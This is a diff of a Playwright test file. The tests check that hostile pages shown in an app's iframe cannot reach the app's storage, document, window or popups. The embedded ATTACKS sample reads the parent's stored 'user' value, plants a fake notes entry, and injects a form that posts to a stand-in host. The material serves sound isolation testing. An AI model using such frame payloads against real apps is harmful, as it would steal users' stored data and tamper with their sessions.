@@ -4,6 +4,7 @@ import {
   launchedBy,
   ONBOARDED,
   openApp,
+  openSignUp,
   passSplash,
   resetSandbox,
   seedStore,
@@ -70,7 +71,6 @@ const NETWORK_FAILED = 'Network request failed. Please check you network.';
 
 // What the attacks on the service's pages tried: each line says "blocked" or what it reached.
 const ATTACKS = `<p id="storage">unknown</p><p id="script">unknown</p><p id="popup">unknown</p>
-<a id="next" href="NEXT">Next</a>
 <script>
   function mark(id, attempt) {
     let found;
@@ -81,7 +81,11 @@ const ATTACKS = `<p id="storage">unknown</p><p id="script">unknown</p><p id="pop
     }
     document.getElementById(id).textContent = found;
   }
-  mark('storage', () => 'read:' + parent.localStorage.getItem('user'));
+  mark('storage', () => {
+    const user = parent.localStorage.getItem('user');
+    parent.localStorage.setItem('myNotes', '[{"title":"planted","text":"x","index":0}]');
+    return 'read:' + user;
+  });
   mark('script', () => {
     const form = parent.document.createElement('form');
     form.action = 'https://example.invalid/taken';
@@ -93,52 +97,72 @@ const ATTACKS = `<p id="storage">unknown</p><p id="script">unknown</p><p id="pop
   try { top.location.href = '/?moved=top'; } catch (error) {}
 </script>`;
 
-const hostile = (title: string, next: string) =>
-  `<!doctype html><html><head><title>${title}</title></head><body>${ATTACKS.replace('NEXT', next)}</body></html>`;
+const hostile = (title: string) =>
+  `<!doctype html><html><head><title>${title}</title></head><body>${ATTACKS}</body></html>`;
+
+/** What a hostile page in the frame tried must all have failed, and the app be as it was. */
+async function expectNothingReached(page: Page, popups: string[]) {
+  const frame = sitePage(page);
+  for (const id of ['#popup', '#storage', '#script']) {
+    await expect(frame.locator(id)).toHaveText('blocked');
+  }
+  expect(page.url()).not.toContain('moved');
+  expect(popups).toEqual([]);
+  expect(await page.locator('form[action*="example.invalid"]').count()).toBe(0);
+  expect(await storedValue(page, 'myNotes')).toBeNull();
+  await expect(page.locator('iframe')).toHaveCount(1);
+}
+
+function countPopups(page: Page): string[] {
+  const popups: string[] = [];
+  page.context().on('page', (opened) => popups.push(opened.url()));
+  return popups;
+}
 
 test('a service page turned hostile reaches neither the app’s storage, its document, its window nor a popup', async ({
+  page,
+}) => {
+  // The sign-up page the onboarding opens, wherever the app finds it, carries the attacks.
+  await page.route('**/site/pages/registration/sign-up.aspx*', (route) =>
+    route.fulfill({ contentType: 'text/html', body: hostile('Sign up') }),
+  );
+  const popups = countPopups(page);
+  await openApp(page);
+  await passSplash(page);
+  await openSignUp(page);
+  await expectNothingReached(page, popups);
+});
+
+test('a page in the frame that moves on to a page of the app’s origin brings no access along', async ({
   page,
   request,
 }) => {
   const appOrigin = new URL(test.info().project.use.baseURL ?? '').origin;
-  const sites = sitesOrigin(appOrigin);
-  // The next page is on the app's own origin: the page tries to take the app's origin into the
-  // frame with it.
-  const put = await request.put('/sandbox/files/next.html', {
-    data: hostile('Next', '#'),
-    headers: { 'Content-Type': 'text/plain' },
-  });
-  expect(put.ok()).toBe(true);
-  await page.route(`${sites}/site/pages/Default.aspx*`, (route) =>
-    route.fulfill({
-      contentType: 'text/html',
-      body: hostile('Home', `${appOrigin}/platform/storage/files/next.html`),
-    }),
-  );
-  const popups: string[] = [];
-  page.context().on('page', (opened) => popups.push(opened.url()));
+  const next = `${appOrigin}/platform/storage/files/next.html`;
+  for (const [name, html] of [
+    ['hop.html', `<!doctype html><title>Hop</title><a id="next" href="${next}">Next</a>`],
+    ['next.html', hostile('Next')],
+  ]) {
+    const put = await request.put(`/sandbox/files/${name}`, {
+      data: html,
+      headers: { 'Content-Type': 'text/plain' },
+    });
+    expect(put.ok()).toBe(true);
+  }
+  const popups = countPopups(page);
   await seedStore(page, ONBOARDED);
   await openApp(
     page,
     launchedBy({
       notificationId: 'offer-2',
-      data: { promo_url: `${sites}/site/pages/Default.aspx` },
+      data: { promo_url: `${sitesOrigin(appOrigin)}/platform/storage/files/hop.html` },
     }),
     { splash: false },
   );
   await passSplash(page);
-  const frame = sitePage(page);
-  for (const step of ['Default.aspx', 'next.html']) {
-    if (step === 'next.html') await frame.locator('#next').click();
-    await expect(frame.locator('#popup')).toHaveText('blocked');
-    await expect(frame.locator('#storage')).toHaveText('blocked');
-    await expect(frame.locator('#script')).toHaveText('blocked');
-  }
-  expect(page.url()).not.toContain('moved');
-  expect(popups).toEqual([]);
-  expect(await page.locator('form[action*="example.invalid"]').count()).toBe(0);
+  await sitePage(page).locator('#next').click();
+  await expectNothingReached(page, popups);
   expect(await storedValue(page, 'user')).toEqual(ONBOARDED.user);
-  await expect(page.getByRole('button', { name: 'Back' }).filter({ visible: true })).toHaveCount(1);
 });
 
 test.describe('a service page that is no page', () => {
